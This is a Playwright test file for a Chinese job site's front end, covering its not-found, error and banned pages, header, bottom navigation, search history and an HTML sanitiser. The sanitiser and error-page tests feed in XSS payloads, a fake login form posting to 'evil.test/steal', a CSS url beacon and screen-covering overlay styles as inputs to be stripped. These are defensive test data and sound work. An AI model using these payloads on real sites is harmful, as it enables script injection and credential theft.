/*
 * Checks what surrounds the screens: fallback pages, the icon sprite, the header, the bottom
 * navigation and the top search, and then the HTML sanitiser on its own. The interface tests shape
 * server answers with mock rules set before the load that should meet them, and put stored state
 * in place through a login or an init script. The sanitiser tests work differently: the module is
 * bundled in the test process, injected into a page and called there, so the expected strings
 * follow the browser's own HTML and CSS handling.
 */
import { expect, test, type Page } from '@playwright/test'
import { build, type Rolldown } from 'vite'
import { fileURLToPath } from 'node:url'
import { loginAs, mockRule, mockSession, recordedRequests, sessionWithRule, skipGuide } from './support/mock'
import { siteConfig } from '../mock/data/site.ts'
import { nth } from './support/nth'

/**
 * Starts with a slash so that goto and window.open resolve it against the current site. Without
 * that slash it can be assigned to location.hash.
 */
const NOT_FOUND = '/#/no/such/page'

/** The not-found page carries the header and tab bar until the real screens do. */
async function openNotFound(page: Page) {
  await page.goto(NOT_FOUND)
  await expect(page.getByText('该链接地址不存在')).toBeVisible()
}

test.describe('fallback pages', () => {
  test('an unknown address shows the not-found page, whose button leads home', async ({ page }) => {
    await skipGuide(page)
    await openNotFound(page)
    await expect(page).toHaveTitle('404 Not Found - 智聘人才网')
    await page.getByRole('button', { name: '返回首页' }).click()
    await expect(page).toHaveURL(/#\/index$/)
  })

  test('the system notice shows its message as plain text, and nothing without one', async ({ page }) => {
    // Encoding keeps the quotes, spaces and equals signs inside the one query value. Were the
    // message inserted as markup, the b and img elements would exist and the failing image would
    // set the title to 1, which the checks below would notice.
    await page.goto(`/#/error?message=${encodeURIComponent('<b>x</b><img src=x onerror="document.title=1">')}`)
    const description = page.locator('.van-empty__description')
    await expect(description).toHaveText('<b>x</b><img src=x onerror="document.title=1">')
    await expect(description.locator('b, img')).toHaveCount(0)
    await expect(page).toHaveTitle('系统提示 - 智聘人才网')
    await expect(page.getByText('返回首页')).toHaveCount(0)

    // A second notice while the page is shown keeps the first text.
    await page.evaluate(() => (location.hash = '#/error?message=second'))
    await expect(page).toHaveURL(/message=second$/)
    await expect(description).toHaveText('<b>x</b><img src=x onerror="document.title=1">')

    // Leaving for a blank page makes the next goto a full load. Going straight to the bare address
    // would change only the hash, and the shown notice would keep its first text.
    await page.goto('about:blank')
    await page.goto('/#/error')
    await expect(page.locator('.van-empty')).toBeVisible()
    await expect(page.locator('.van-empty__description')).toHaveCount(0)
  })

  test('an answer with code 60001 anywhere leads to the banned page', async ({ page, request }) => {
    // The code sits on a request the app makes for itself, not on one belonging to the page asked
    // for.
    await sessionWithRule(page, request, { key: 'index_common', code: 60001, message: '禁止访问' })
    // A plain goto, because openNotFound would wait for a text that the redirect may never let
    // appear.
    await page.goto(NOT_FOUND)
    await expect(page).toHaveURL(/#\/ipdeny$/)
    await expect(page.getByText('禁止访问当前网站！')).toBeVisible()
    await expect(page.getByText('您的IP已经被禁止访问，请联系网站管理员')).toBeVisible()
    await expect(page).toHaveTitle(/^禁止访问/)
  })

  test('the icon set is on the page once, hidden, with plain and highlighted forms', async ({ page }) => {
    await openNotFound(page)
    const sprite = page.locator('#icon-sprite')
    await expect(sprite).toHaveCount(1)
    await expect(sprite).toBeHidden()
    // The ids are matched exactly, so icon-shouye and icon-shouyeS have to exist as two separate
    // symbols.
    for (const id of ['icon-shouye', 'icon-shouyeS', 'icon-sousuo', 'icon-xiaoxi1', 'icon-zhiweiguanli']) {
      await expect(sprite.locator(`symbol[id="${id}"]`)).toHaveCount(1)
    }
  })
})

test.describe('page header', () => {
  test('the back arrow goes home from a page opened directly, and back one step otherwise', async ({ page }) => {
    await skipGuide(page)
    // A page of the site has to be open first, since window.open below gets an address without a
    // host. Listening for the popup starts together with the call so that the event is not missed.
    await page.goto('/#/ipdeny')
    // A window opened from a link starts with a history of one entry, as a page opened directly does.
    const [direct] = await Promise.all([
      page.waitForEvent('popup'),
      page.evaluate((address) => window.open(address), NOT_FOUND),
    ])
    await expect(direct.getByText('该链接地址不存在')).toBeVisible()
    // There is no earlier entry in this window to return to, so the arrow has to fall back to the
    // home page.
    await direct.locator('.head__back').click()
    await expect(direct).toHaveURL(/#\/index$/)

    await page.goto('/#/ipdeny')
    // Dropping the first character turns '/#/no/such/page' into '#/no/such/page'. The assignment
    // adds a second history entry, which gives the arrow below a step to go back.
    await page.evaluate((hash) => (location.hash = hash), NOT_FOUND.slice(1))
    await expect(page.getByText('该链接地址不存在')).toBeVisible()
    await page.locator('.head__back').click()
    await expect(page).toHaveURL(/#\/ipdeny$/)
  })

  test('the messages icon opens the member’s messages, and sends a guest to the headhunter login', async ({ page }) => {
    // No login comes before this, so the page is opened as a guest.
    await openNotFound(page)
    await page.locator('.head__msg').click()
    // The slashes of the redirect value may appear plain or as %2F, and both forms are accepted.
    await expect(page).toHaveURL(
      /#\/member\/login\/headhunting\?redirect=(\/|%2F)member(\/|%2F)headhunting(\/|%2F)msglist$/,
    )
  })

  test('a job seeker’s messages icon leads to his system messages', async ({ page }) => {
    await loginAs(page, 2)
    await openNotFound(page)
    await page.locator('.head__msg').click()
    await expect(page).toHaveURL(/#\/member\/personal\/msglist$/)
  })
})

test.describe('bottom navigation', () => {
  test('a job seeker with unread chats sees the dot; a chat list without any clears it', async ({
    page,
    context,
    request,
  }) => {
    const session = await mockSession(context)
    const member = await loginAs(page, 2)
    await openNotFound(page)
    const nav = page.locator('.bottom-nav')
    // Given a list, the check covers the number of items and their order as well as the texts.
    await expect(nav.locator('.bottom-nav__item')).toHaveText(['首页', '找工作', '消息', '我的'])
    await expect(nav.locator('[data-test="unread-dot"]')).toBeVisible()
    const lists = await recordedRequests(request, session, 'chatList')
    // The list is asked for with the member's chat token, and toEqual allows nothing else in the
    // body.
    expect(nth(lists, 0).body).toEqual({ token: member.chatToken })

    // Set only after the first load, so that load met the mock's own list with unread chats. Here
    // the one chat has 0 new messages.
    await mockRule(request, session, { key: 'chatList', data: { items: [{ chat_id: '1001', new: 0 }] } })
    await page.reload()
    await expect(page.getByText('该链接地址不存在')).toBeVisible()
    // The second request has to be recorded before the dot is looked for, since after a reload the
    // dot is also absent while no list has been asked for.
    await expect.poll(async () => (await recordedRequests(request, session, 'chatList')).length).toBe(2)
    await expect(nav.locator('[data-test="unread-dot"]')).toHaveCount(0)
  })

  test('an employer gets “找人才”; a guest never asks for the chat list', async ({ page, context, request }) => {
    const session = await mockSession(context)
    await openNotFound(page)
    await expect(page.locator('.bottom-nav__item').nth(1)).toHaveText('找工作')
    await expect(page.locator('[data-test="unread-dot"]')).toHaveCount(0)
    // By now the bar has been drawn with its guest items, so the empty record is not just a matter
    // of looking before the page was up.
    expect(await recordedRequests(request, session, 'chatList')).toHaveLength(0)

    await loginAs(page, 1)
    // The app is already running as a guest, and the reload starts it again with the employer
    // logged in.
    await page.reload()
    await expect(page.locator('.bottom-nav__item').nth(1)).toHaveText('找人才')
    // The index counts from 0, so this is the fourth item.
    await expect(page.locator('.bottom-nav__item').nth(3)).toHaveAttribute('href', '#/member/company/index')
  })
})

test.describe('top search', () => {
  // Exactly 15 words fill the history to its limit, so a single new search has to push one out.
  const older = Array.from({ length: 15 }, (_, i) => `旧词${i + 1}`)

  // The not-found header carries the search box only while the site's sub-sites are open.
  test.beforeEach(async ({ page, request }) => {
    // The spread keeps the rest of the site's settings and changes one flag. The high use count
    // lets the rule outlast several loads within a test.
    await sessionWithRule(page, request, { key: 'global_config', data: { ...siteConfig, subsite_open: 1 }, times: 50 })
  })

  test('keeps the newest 15 keywords, newest first, and searches the job list', async ({ page }) => {
    // An init script runs on each page load. The mark in sessionStorage lets it write the old
    // words once, so a later load would not overwrite the history the app has saved since.
    await page.addInitScript((list) => {
      if (!sessionStorage.getItem('seeded')) localStorage.setItem('serach_history_job', JSON.stringify(list))
      sessionStorage.setItem('seeded', '1')
    }, older)
    await openNotFound(page)
    await page.locator('.head__search').click()
    const panel = page.locator('.top-search')
    await expect(panel.locator('[data-test="history"] button')).toHaveText(older)
    await panel.getByRole('searchbox').fill('新词')
    // Without exact, the name would also match a button that merely contains this word.
    await panel.getByRole('button', { name: '搜索', exact: true }).click()
    // The escapes are the UTF-8 bytes of 新词, and a new search starts at page 1.
    await expect(page).toHaveURL(/#\/joblist\?keyword=%E6%96%B0%E8%AF%8D&page=1$/)

    const stored = await page.evaluate(() => JSON.parse(localStorage.getItem('serach_history_job') ?? 'null'))
    // The new word plus the first 14 old ones make 15 again: 旧词1 to 旧词14 move down a place and
    // 旧词15 drops out.
    expect(stored).toEqual(['新词', ...older.slice(0, 14)])
    await openNotFound(page)
    await page.locator('.head__search').click()
    await expect(panel.locator('[data-test="history"] button')).toHaveText(['新词', ...older.slice(0, 14)])
  })

  test('shows the hot words, the first three ranked, and searches with a tapped one', async ({ page }) => {
    await openNotFound(page)
    await page.locator('.head__search').click()
    const hot = page.locator('[data-test="hotwords"] button')
    // The rank is part of the button's text for the first three words. The fourth, at index 3,
    // shows the word alone.
    await expect(hot.first()).toHaveText('1 前端开发')
    await expect(hot.nth(2)).toHaveText('3 销售代表')
    await expect(hot.nth(3)).toHaveText('会计')
    // The address below then carries 会计 in escaped form, again from page 1.
    await hot.nth(3).click()
    await expect(page).toHaveURL(/#\/joblist\?keyword=%E4%BC%9A%E8%AE%A1&page=1$/)
  })
})

test.describe('SafeHtml sanitiser in the browser', () => {
  /** The sanitiser module as it ships, bundled for the page on its own; answers the page's sanitising call. */
  async function loadSanitiser(page: Page) {
    // The bundle stays in memory and ignores the app's own build configuration. The iife format
    // with a name puts the module's exports on window.safeHtml, and a list of formats makes build
    // answer with an array, hence the cast.
    const output = (await build({
      configFile: false,
      logLevel: 'silent',
      build: {
        write: false,
        minify: false,
        lib: {
          entry: fileURLToPath(new URL('../src/components/sanitizeHtml.ts', import.meta.url)),
          name: 'safeHtml',
          formats: ['iife'],
        },
      },
    })) as Rolldown.RolldownOutput[]
    // The navigation has to precede the script tag, because loading another document would discard
    // the injected global.
    await page.goto('/#/ipdeny')
    await page.addScriptTag({ content: nth(output, 0).output[0].code })
    // The markup goes in as an argument, since the inner function runs in the page and sees
    // nothing of this scope.
    return (html: string) =>
      page.evaluate(
        (dirty) =>
          (window as unknown as { safeHtml: { sanitizeHtml(h: string): string } }).safeHtml.sanitizeHtml(dirty),
        html,
      )
  }

  test('drops scripts, handlers and every link but web, mail and phone', async ({ page }) => {
    const clean = await loadSanitiser(page)

    // The script goes together with its content, while the image stays and loses only its handler.
    expect(await clean('<p>第一条<b>加粗</b></p><script>alert(1)</script><img src="x.png" onerror="alert(2)">')).toBe(
      '<p>第一条<b>加粗</b></p><img src="x.png">',
    )
    // Null means that the link keeps its text but loses its href, which also happens to addresses
    // within the app. Spaces in a phone number are taken out: 'tel:400 820-0000' becomes
    // 'tel:400820-0000'.
    const links = [
      ['https://www.example.test/a?b=1', 'https://www.example.test/a?b=1'],
      ['mailto:hr@example.test', 'mailto:hr@example.test'],
      ['tel:400 820-0000', 'tel:400820-0000'],
      ['javascript:alert(1)', null],
      ['/member/login', null],
      ['#/member/login', null],
    ] as const
    for (const [href, kept] of links) {
      const html = await clean(`<a href="${href}">链接</a>`)
      expect(html).toBe(kept === null ? '<a>链接</a>' : `<a href="${kept}">链接</a>`)
    }
  })

  test('drops forms with their controls and style blocks, and keeps of inline style its typography only', async ({
    page,
  }) => {
    const clean = await loadSanitiser(page)
    // Each pair holds the input and the exact output. Removed controls leave their text behind, as
    // 账号 and 登录 show, whereas a style block goes with its content. Kept styles come back as the
    // browser writes them: background #fff as background-color: rgb(255, 255, 255), and margin 0
    // auto as 0px auto. A declaration with a url is dropped whole, while the color beside it
    // stays.
    const cases = [
      [
        '<form action="https://evil.test/steal" method="post">账号<input name="u"><input type="password" name="p"><button formaction="https://evil.test">登录</button></form>',
        '账号登录',
      ],
      ['<p>类型<select><option>甲</option></select><textarea>说明</textarea></p>', '<p>类型甲说明</p>'],
      ['<style>.head { display: none }</style><p>正文</p>', '<p>正文</p>'],
      ['<p class="van-overlay">正文</p>', '<p>正文</p>'],
      [
        '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">盖住全屏</div>',
        '<div style="background-color: rgb(255, 255, 255);">盖住全屏</div>',
      ],
      [
        '<p style="color: red; text-align: center; font-size: 18px; font-weight: bold; margin: 0 auto; POSITION: absolute; top: 0; transform: scale(9)">标题</p>',
        '<p style="color: red; text-align: center; font-size: 18px; font-weight: bold; margin: 0px auto;">标题</p>',
      ],
      ['<p style="pos/**/ition: fixed; posit\\ion: fixed; z-index: 1">x</p>', '<p>x</p>'],
      ['<p style="background: url(https://evil.test/t.png); color: blue">x</p>', '<p style="color: blue;">x</p>'],
      ['<span style="--x: fixed; width: 100vw; height: 100vh; float: left">x</span>', '<span>x</span>'],
      [
        '<img src="https://www.example.test/a.png" width="300" alt="图" style="position: fixed">',
        '<img src="https://www.example.test/a.png" width="300" alt="图">',
      ],
      ['<p style="font: bold 14px serif">x</p>', '<p style="font: bold 14px serif;">x</p>'],
    ] as const
    // The comparison is on the whole string, so attribute order, spacing and the closing semicolon
    // in a style count too.
    for (const [dirty, expected] of cases) expect(await clean(dirty)).toBe(expected)
  })
})
